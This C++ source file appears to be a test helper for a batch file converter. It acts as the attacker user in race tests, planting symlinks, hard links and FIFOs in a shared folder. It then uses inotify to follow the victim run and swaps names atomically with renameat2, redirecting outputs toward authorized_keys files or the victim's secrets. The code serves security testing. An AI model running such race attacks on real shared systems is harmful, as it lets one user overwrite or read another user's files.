// The other user of the race tests: it lays out the names a batch's outputs go through in a
// shared folder and swaps them in a loop while a real run converts the batch.
//
//   race_attacker [--as UID:GID] probe PUB
//   race_attacker [--as UID:GID] setup CASE PUB VICTIM PAIRS
//   race_attacker [--as UID:GID] swap CASE PUB VICTIM PAIRS SECONDS WINDOW
//
// PUB is a sticky folder open to all, VICTIM the folder of the victim's inputs (src-I.dxf) and
// secrets (secret-I), PAIRS the batch's pair count. With --as it first becomes that user and
// group, with no supplementary groups (from root). setup prints one line a name it made:
// "output I PATH" for the output path pair I names in the batch, "entry I PATH" for every name of
// pair I's (the output's own included, made or not), "shared PATH" for the names every pair goes
// through.
// swap prints "ready" once it swaps and "swaps N" when SIGTERM or SIGINT or SECONDS end it,
// after it has put every name back where setup made it. Cases:
//
//   folder-swap   PUB/att/out-I.dxf -> authorized_keys-I (0666, empty) in PUB/att (0777) for
//                 even I, nothing at PUB/att/out-I.dxf for odd I, and PUB/attlink -> VICTIM;
//                 PUB/att and PUB/attlink are exchanged.
//   in-place      PUB/att/out-I.dxf (0666) with a second link keep-I, and evil-I -> VICTIM's
//                 src-I.dxf; out-I.dxf and evil-I are exchanged.
//   planted-link  PUB/out-I.dxf -> VICTIM's secret-I; nothing moves.
//   planted-folder
//                 PUB/dir-I -> VICTIM, and the output is PUB/dir-I/secret-I; nothing moves.
//   fifo          PUB/att/out-I.dxf is a FIFO for even I; for odd I a file (0666) exchanged with
//                 the FIFO fifo-I.
//
// Exchanges of per-pair names follow the run: the victim's opens of src-I.dxf (inotify) tell
// which pair it is on, and the WINDOW pairs around it are swapped in turn. A WINDOW of 0 swaps
// nothing: the names stay as setup made them.
#include <fcntl.h>
#include <grp.h>
#include <signal.h>
#include <sys/inotify.h>
#include <sys/prctl.h>
#include <sys/stat.h>
#include <sys/syscall.h>
#include <time.h>
#include <unistd.h>

#include <algorithm>
#include <cerrno>
#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <string>
#include <vector>

namespace {

constexpr unsigned kRenameExchange = 1U << 1;  // RENAME_EXCHANGE of <linux/fs.h>

enum class RaceCase { kFolderSwap, kInPlace, kPlantedLink, kPlantedFolder, kFifo, kUnknown };

RaceCase caseNamed(const std::string& name) {
  if (name == "folder-swap") return RaceCase::kFolderSwap;
  if (name == "in-place") return RaceCase::kInPlace;
  if (name == "planted-link") return RaceCase::kPlantedLink;
  if (name == "planted-folder") return RaceCase::kPlantedFolder;
  if (name == "fifo") return RaceCase::kFifo;
  return RaceCase::kUnknown;
}

int fail(const std::string& what) {
  std::fprintf(stderr, "race_attacker: %s: %s\n", what.c_str(), std::strerror(errno));
  return 3;
}

int exchangeAt(int folder, const std::string& a, const std::string& b) {
  return static_cast<int>(
      syscall(SYS_renameat2, folder, a.c_str(), folder, b.c_str(), kRenameExchange));
}

// Becomes UID:GID with no supplementary groups; true when every id is that user's afterwards.
bool becomeUser(const std::string& ids) {
  const std::size_t colon = ids.find(':');
  if (colon == std::string::npos) return false;
  const auto uid = static_cast<uid_t>(std::strtoul(ids.substr(0, colon).c_str(), nullptr, 10));
  const auto gid = static_cast<gid_t>(std::strtoul(ids.substr(colon + 1).c_str(), nullptr, 10));
  if (setgroups(0, nullptr) != 0 || setresgid(gid, gid, gid) != 0 || setresuid(uid, uid, uid) != 0)
    return false;
  uid_t r = 0, e = 0, s = 0;
  getresuid(&r, &e, &s);
  return r == uid && e == uid && s == uid && getegid() == gid && uid != 0;
}

std::string pairName(const char* stem, int pair, const char* suffix = "") {
  return std::string(stem) + "-" + std::to_string(pair) + suffix;
}

// Files are made with exactly the modes given, whatever the caller's umask.
bool makeFile(const std::string& path, mode_t mode, const std::string& text) {
  const int fd = open(path.c_str(), O_WRONLY | O_CREAT | O_EXCL | O_CLOEXEC, mode);
  if (fd < 0) return false;
  const bool written = write(fd, text.data(), text.size()) == static_cast<ssize_t>(text.size());
  return close(fd) == 0 && written && chmod(path.c_str(), mode) == 0;
}

bool makeFolder(const std::string& path, mode_t mode) {
  return mkdir(path.c_str(), mode) == 0 && chmod(path.c_str(), mode) == 0;
}

bool makeFifo(const std::string& path) {
  return mkfifo(path.c_str(), 0666) == 0 && chmod(path.c_str(), 0666) == 0;
}

int probe(const std::string& pub) {
  const std::string a = pub + "/probe-a", b = pub + "/probe-b";
  if (!makeFile(a, 0644, "a") || !makeFile(b, 0644, "b"))
    return fail("cannot make a file in " + pub);
  const int exchanged = exchangeAt(AT_FDCWD, a, b);
  const int error = errno;
  unlink(a.c_str());
  unlink(b.c_str());
  errno = error;
  if (exchanged != 0) return fail("cannot exchange two names in " + pub);
  return 0;
}

// The names of one pair, made by layOutPair.
struct PairLayout {
  bool made = false;
  std::string output;              // the output path the batch names
  std::vector<std::string> names;  // the pair's own names, made or not
};

PairLayout layOutPair(RaceCase raceCase, const std::string& pub, const std::string& victim, int i) {
  const std::string att = pub + "/att";
  const std::string attacker = "attacker's " + std::to_string(i) + "\n";
  PairLayout pair;
  pair.output = att + "/" + pairName("out", i, ".dxf");
  const std::string& out = pair.output;
  switch (raceCase) {
    case RaceCase::kFolderSwap:
      pair.names = {out, att + "/" + pairName("authorized_keys", i)};
      pair.made = i % 2 == 1 ||  // a new output
                  (makeFile(pair.names[1], 0666, "") &&
                   symlink(pairName("authorized_keys", i).c_str(), out.c_str()) == 0);
      return pair;
    case RaceCase::kInPlace:
      pair.names = {out, att + "/" + pairName("keep", i), att + "/" + pairName("evil", i)};
      pair.made =
          makeFile(out, 0666, attacker) && link(out.c_str(), pair.names[1].c_str()) == 0 &&
          symlink((victim + "/" + pairName("src", i, ".dxf")).c_str(), pair.names[2].c_str()) == 0;
      return pair;
    case RaceCase::kPlantedLink:
      pair.output = pub + "/" + pairName("out", i, ".dxf");
      pair.names = {pair.output};
      pair.made = symlink((victim + "/" + pairName("secret", i)).c_str(), out.c_str()) == 0;
      return pair;
    case RaceCase::kPlantedFolder:
      pair.names = {pub + "/" + pairName("dir", i)};
      pair.output = pair.names[0] + "/" + pairName("secret", i);
      pair.made = symlink(victim.c_str(), pair.names[0].c_str()) == 0;
      return pair;
    case RaceCase::kFifo:
      pair.names = {out};
      if (i % 2 == 0) {
        pair.made = makeFifo(out);
      } else {
        pair.names.push_back(att + "/" + pairName("fifo", i));
        pair.made = makeFile(out, 0666, attacker) && makeFifo(pair.names[1]);
      }
      return pair;
    case RaceCase::kUnknown:
      break;
  }
  return pair;
}

int setup(RaceCase raceCase, const std::string& pub, const std::string& victim, int pairs) {
  const std::string att = pub + "/att";
  if (raceCase != RaceCase::kPlantedLink && raceCase != RaceCase::kPlantedFolder) {
    const mode_t mode = raceCase == RaceCase::kInPlace ? 0755 : 0777;
    if (!makeFolder(att, mode)) return fail("mkdir " + att);
    std::printf("shared %s\n", att.c_str());
  }
  if (raceCase == RaceCase::kFolderSwap) {
    if (symlink(victim.c_str(), (pub + "/attlink").c_str()) != 0) return fail("symlink attlink");
    std::printf("shared %s/attlink\n", pub.c_str());
  }
  for (int i = 0; i < pairs; ++i) {
    const PairLayout pair = layOutPair(raceCase, pub, victim, i);
    if (!pair.made) return fail("cannot lay out pair " + std::to_string(i));
    std::printf("output %d %s\n", i, pair.output.c_str());
    for (const std::string& name : pair.names) std::printf("entry %d %s\n", i, name.c_str());
  }
  return std::fflush(stdout) == 0 ? 0 : 3;
}

double now() {
  timespec t{};
  clock_gettime(CLOCK_MONOTONIC, &t);
  return static_cast<double>(t.tv_sec) + static_cast<double>(t.tv_nsec) * 1e-9;
}

// The last pair whose input the victim opened, from the inotify events waiting on `watch`;
// `last` when none names a later one.
int lastOpenedPair(int watch, int last) {
  alignas(inotify_event) char buffer[16384];
  for (;;) {
    const ssize_t got = read(watch, buffer, sizeof buffer);
    if (got <= 0) return last;
    for (ssize_t at = 0; at < got;) {
      const auto* event = reinterpret_cast<const inotify_event*>(buffer + at);
      int pair = -1;
      if (event->len > 0 && std::sscanf(event->name, "src-%d.dxf", &pair) == 1 && pair > last)
        last = pair;
      at += static_cast<ssize_t>(sizeof(inotify_event) + event->len);
    }
  }
}

// The names one exchange swaps, relative to the folder it is made in.
struct Exchange {
  std::string a;
  std::string b;
  bool swapped = false;
};

std::vector<Exchange> exchangesOf(RaceCase raceCase, int pairs) {
  std::vector<Exchange> exchanges;
  if (raceCase == RaceCase::kFolderSwap) exchanges.push_back({"att", "attlink"});
  for (int i = 0; i < pairs; ++i) {
    if (raceCase == RaceCase::kInPlace)
      exchanges.push_back({pairName("out", i, ".dxf"), pairName("evil", i)});
    else if (raceCase == RaceCase::kFifo)
      exchanges.push_back({pairName("out", i, ".dxf"), i % 2 ? pairName("fifo", i) : ""});
  }
  return exchanges;
}

bool toggle(int folder, Exchange& exchange) {
  if (exchange.b.empty()) return false;
  if (exchangeAt(folder, exchange.a, exchange.b) != 0) return false;
  exchange.swapped = !exchange.swapped;
  return true;
}

int swapNames(RaceCase raceCase, const std::string& pub, const std::string& victim, int pairs,
              double seconds, int window) {
  sigset_t stop;
  sigemptyset(&stop);
  sigaddset(&stop, SIGTERM);
  sigaddset(&stop, SIGINT);
  sigprocmask(SIG_BLOCK, &stop, nullptr);
  prctl(PR_SET_PDEATHSIG, SIGTERM);
  const std::string folderPath = raceCase == RaceCase::kFolderSwap ? pub : pub + "/att";
  const int folder = open(folderPath.c_str(), O_RDONLY | O_DIRECTORY | O_CLOEXEC);
  if (folder < 0 && !exchangesOf(raceCase, 1).empty()) return fail("open " + folderPath);
  const int watch = inotify_init1(IN_NONBLOCK | IN_CLOEXEC);
  if (watch < 0 || inotify_add_watch(watch, victim.c_str(), IN_OPEN) < 0) return fail("inotify");
  std::vector<Exchange> exchanges = exchangesOf(raceCase, pairs);
  const bool followRun = raceCase != RaceCase::kFolderSwap;
  std::printf("ready\n");
  std::fflush(stdout);

  const int size = static_cast<int>(exchanges.size());
  const double end = now() + seconds;
  long long swaps = 0;
  int current = 0;
  for (long long turn = 0;; ++turn) {
    if (turn % 16 == 0) {
      const timespec zero{};
      if (sigtimedwait(&stop, nullptr, &zero) > 0 || now() > end) break;
    }
    if (size == 0 || window == 0) {
      const timespec pause{0, 1000000};
      nanosleep(&pause, nullptr);
      continue;
    }
    // A quarter of the window behind the pair opened last, for the pairs being written, and
    // the rest ahead, so that a pair's names are moving before the run plans it.
    int first = 0, last = size;
    if (followRun) {
      current = lastOpenedPair(watch, current);
      first = std::max(0, std::min(current - window / 4, size - window));
      last = std::min(size, first + window);
    }
    for (int i = first; i < last; ++i)
      swaps += toggle(folder, exchanges[static_cast<std::size_t>(i)]);
  }
  for (Exchange& exchange : exchanges) {
    if (exchange.swapped && !toggle(folder, exchange)) return fail("cannot put back " + exchange.a);
  }
  std::printf("swaps %lld\n", swaps);
  return std::fflush(stdout) == 0 ? 0 : 3;
}

int usage() {
  std::fprintf(stderr,
               "usage: race_attacker [--as UID:GID] probe PUB | setup CASE PUB VICTIM PAIRS |"
               " swap CASE PUB VICTIM PAIRS SECONDS WINDOW\n");
  return 2;
}

}  // namespace

int main(int argc, char** argv) {
  std::vector<std::string> args(argv + 1, argv + argc);
  if (args.size() >= 2 && args[0] == "--as") {
    if (!becomeUser(args[1])) return fail("cannot become " + args[1]);
    args.erase(args.begin(), args.begin() + 2);
  }
  umask(0);
  if (args.size() == 2 && args[0] == "probe") return probe(args[1]);
  if (args.size() < 5) return usage();
  const RaceCase raceCase = caseNamed(args[1]);
  const int pairs = std::atoi(args[4].c_str());
  if (raceCase == RaceCase::kUnknown || pairs < 1) return usage();
  if (args[0] == "setup" && args.size() == 5) return setup(raceCase, args[2], args[3], pairs);
  if (args[0] == "swap" && args.size() == 7)
    return swapNames(raceCase, args[2], args[3], pairs, std::atof(args[5].c_str()),
                     std::max(0, std::atoi(args[6].c_str())));
  return usage();
}
